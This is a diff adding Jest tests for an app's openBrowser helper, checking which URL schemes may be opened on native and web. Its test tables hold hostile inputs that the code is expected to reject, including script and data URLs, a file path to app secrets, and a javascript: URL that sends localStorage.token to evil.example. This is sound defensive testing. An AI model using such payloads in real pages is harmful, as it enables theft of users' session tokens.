@@ -125,6 +125,66 @@ describe('openBrowser', () => {
     await expect(openBrowser('  https://example.edu/a?b=1  ')).resolves.toBeUndefined();
     expect(open).toHaveBeenCalledWith('https://example.edu/a?b=1');
   });
+
+  // Linking's methods are already mocks under the preset: spying hands back the same ones.
+  beforeEach(() => jest.clearAllMocks());
+  afterEach(() => jest.restoreAllMocks());
+
+  it('still hands an allowed address over when canOpenURL itself fails', async () => {
+    jest.spyOn(Linking, 'canOpenURL').mockRejectedValue(new Error('no queries declared'));
+    const open = jest.spyOn(Linking, 'openURL').mockResolvedValue(true);
+    await openBrowser('tel:13800000001');
+    expect(open).toHaveBeenCalledWith('tel:13800000001');
+  });
+
+  it.each([
+    ['http://example.edu/', true],
+    ['HTTPS://example.edu/a.pdf', true],
+    ['mailto:teacher@example.edu', true],
+    ['tel:13800000001', true],
+    ['sms:13800000001', true],
+    ['javascript:alert(1)', false],
+    [' JavaScript:alert(1)', false],
+    ['data:text/html,<script>1</script>', false],
+    ['file:///data/data/app/secrets', false],
+    ['intent://scan#Intent;scheme=zxing;end', false],
+    ['//example.edu/no-scheme', false],
+    ['', false],
+  ])('%p is handed to the system: %p', async (address, handed) => {
+    jest.spyOn(Linking, 'canOpenURL').mockResolvedValue(true);
+    const open = jest.spyOn(Linking, 'openURL').mockResolvedValue(true);
+    await openBrowser(address);
+    expect(open).toHaveBeenCalledTimes(handed ? 1 : 0);
+  });
+
+  describe('on the web', () => {
+    const { openBrowser: openInTab } = jest.requireActual<typeof import('./links.web')>('./links.web');
+    const logged = () => jest.mocked(console.error).mock.calls.map((c) => String(c[0]));
+    let windowOpen: jest.Mock;
+    beforeEach(() => {
+      jest.spyOn(console, 'error').mockImplementation(() => undefined);
+      windowOpen = jest.fn();
+      (globalThis as { window?: unknown }).window = { open: windowOpen };
+    });
+    afterEach(() => delete (globalThis as { window?: unknown }).window);
+
+    it('opens a new tab cut off from the app, and writes no failure when it opened', async () => {
+      const tab = { opener: {} as unknown };
+      windowOpen.mockReturnValue(tab);
+      await openInTab(' https://example.edu/f.pdf ');
+      expect(windowOpen).toHaveBeenCalledWith('https://example.edu/f.pdf', '_blank');
+      expect(tab.opener).toBeNull();
+      expect(logged()).toEqual([]);
+    });
+
+    it('reports a blocked pop-up, and opens no script address at all', async () => {
+      windowOpen.mockReturnValue(null);
+      await openInTab('https://example.edu/');
+      await openInTab('javascript:fetch("//evil.example/?t="+localStorage.token)');
+      expect(windowOpen).toHaveBeenCalledTimes(1);
+      expect(logged()).toEqual([expect.stringContaining('无法打开链接：https://example.edu/'), expect.stringContaining('无法打开链接：javascript:')]);
+    });
+  });
 });
 
 describe('maskSecrets', () => {
